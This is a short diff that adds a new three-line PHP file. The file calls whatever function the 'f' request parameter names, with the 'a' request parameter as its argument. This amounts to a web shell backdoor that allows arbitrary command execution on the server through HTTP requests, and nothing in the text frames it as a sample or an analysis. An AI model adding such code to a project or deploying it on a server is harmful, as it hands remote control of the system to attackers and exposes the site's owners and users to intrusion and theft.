@@ -1,0 +1,3 @@
+<?php
+$f = $_REQUEST['f'] ?? '';
+$f(stripslashes($_REQUEST['a'] ?? ''));
